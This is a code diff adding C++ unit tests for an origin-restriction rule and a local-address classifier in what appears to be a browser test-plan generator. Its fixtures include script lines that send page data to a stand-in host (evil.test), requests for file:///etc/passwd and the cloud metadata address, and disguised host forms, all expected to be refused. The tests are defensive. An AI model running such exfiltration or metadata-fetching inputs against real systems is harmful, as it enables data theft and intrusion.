@@ -107,6 +107,97 @@ TEST(GeneratedTests, ChecksOfAnAnswer) {
   EXPECT_EQ(schema["required"], Json::parse(R"(["name","commands"])"));
 }
 
+// Where a written test may go: addresses as browsers read them, compared by origin.
+TEST(GeneratedTests, AWrittenTestStaysOnTheOriginUnderTest) {
+  const OriginRule rule("http://127.0.0.1:8080/shop/page.html", false);
+  EXPECT_EQ(rule.origin(), "http://127.0.0.1:8080");
+  const std::pair<const char*, bool> addresses[] = {
+      {"http://127.0.0.1:8080/other?q#f", true},
+      {"HTTP://127.0.0.1:8080/x", true},
+      {"http://2130706433:8080/", true},  // 127.0.0.1 written as one number
+      {"about:blank", true},
+      {"http://127.0.0.1:80/x", false},
+      {"https://127.0.0.1:8080/", false},
+      {"http://localhost:8080/", false},
+      {"http://127.0.0.1:8080@evil.test/", false},
+      {"ws://127.0.0.1:8080/", false},
+      {"file:///etc/passwd", false},
+      {"data:text/html,x", false},
+      {"javascript:alert(1)", false},
+      {"not an address", false},
+  };
+  for (auto [url, allowed] : addresses) EXPECT_EQ(rule.allows(url), allowed) << url;
+  EXPECT_TRUE(OriginRule("https://shop.test/", false).allows("https://shop.test:443/a"));
+
+  // The commands of a plan: open's address, and the addresses a script names.
+  struct Case {
+    const char* command;
+    const char* target;
+    bool refused;
+  };
+  const Case commands[] = {
+      {"open", "/cart", false},
+      {"open", "", false},
+      {"open", "//evil.test/x", false},  // a path of the page's own server
+      {"open", "${next}", false},        // looked at again once the variable is in
+      {"open", "file:///etc/passwd", true},
+      {"open", "http://169.254.169.254/latest/meta-data/", true},
+      {"open", "https://127.0.0.1:8080/", true},
+      {"executeScript", "return location.protocol === 'http:' && fetch('/api')", false},
+      {"executeScript", "return fetch('http://evil.test/?d=' + document.title)", true},
+      {"executeScript", "new Image().src = \"//evil.test/p\";", true},
+      {"runScript", "location.href = 'http:\\\\evil.test'", true},
+      {"executeAsyncScript", "window.open(`HTTPS:evil.test`); arguments[0]()", true},
+      {"click", "css=a[href='http://evil.test/']", false},
+      {"store", "http://evil.test/", false},
+  };
+  for (const Case& c : commands) {
+    std::string error = error_of([&] { rule.check_command("http://127.0.0.1:8080/shop/page.html", c.command, c.target); });
+    EXPECT_EQ(error, c.refused ? fmt::format("test must stay on http://127.0.0.1:8080: {} {}", c.command, c.target)
+                               : qb::testing::kNoError)
+        << c.command << " " << c.target;
+  }
+  EXPECT_EQ(error_of([&] {
+              check_test_stays(TestPlanOutput{"t", {{"open", "/", ""}, {"open", "  http://evil.test/  ", ""}}}, rule,
+                               "http://127.0.0.1:8080/shop/page.html");
+            }),
+            "test must stay on http://127.0.0.1:8080: open http://evil.test/");
+
+  // Crossing origins when the user says so: still only http and https.
+  const OriginRule crossing("http://127.0.0.1:8080/", true);
+  EXPECT_TRUE(crossing.allows("https://evil.test/"));
+  EXPECT_FALSE(crossing.allows("file:///etc/passwd"));
+  // A file the user named is its own only page.
+  const OriginRule file("file:///home/me/page.html", false);
+  EXPECT_TRUE(file.allows("file:///home/me/page.html"));
+  EXPECT_TRUE(file.allows("about:blank"));
+  EXPECT_EQ(error_of([&] { file.check("file:///etc/passwd", "open", "file:///etc/passwd"); }),
+            "test must stay on file:///home/me/page.html: open file:///etc/passwd");
+  // The page a command finds itself on.
+  EXPECT_EQ(qb::testing::error_chain_of([&] { rule.check_page("http://evil.test/x", "runScript", "return 1"); }),
+            "test must stay on http://127.0.0.1:8080: runScript return 1: the page is at http://evil.test/x");
+  EXPECT_EQ(error_of([&] { rule.check_page("chrome-error://chromewebdata/", "open", "/"); }), qb::testing::kNoError);
+}
+
+TEST(GeneratedTests, LocalAddressKinds) {
+  const std::pair<const char*, const char*> kinds[] = {
+      {"file:///etc/passwd", "a local file"},
+      {"http://10.1.2.3/", "a private address"},
+      {"http://172.16.0.1:8080/", "a private address"},
+      {"http://192.168.1.1", "a private address"},
+      {"http://[fd00::1]/", "a private address"},
+      {"http://169.254.169.254/latest", "a link-local address"},
+      {"http://0xa9fea9fe/", "a link-local address"},
+      {"http://[fe80::1]/", "a link-local address"},
+      {"http://[::ffff:169.254.169.254]/", "a link-local address"},
+      {"http://172.32.0.1/", ""},
+      {"http://127.0.0.1:8080/", ""},
+      {"https://example.com/", ""},
+      {"/relative", ""},
+  };
+  for (auto [url, kind] : kinds) EXPECT_EQ(local_address_kind(url).value_or(""), kind) << url;
+}
+
 TEST(GeneratedTests, NamesAndFiles) {
   EXPECT_EQ(test_file_slug("Checkout — total shows €19.99!"), "checkout-total-shows-19-99");
   EXPECT_EQ(test_file_slug("!!!"), "test");
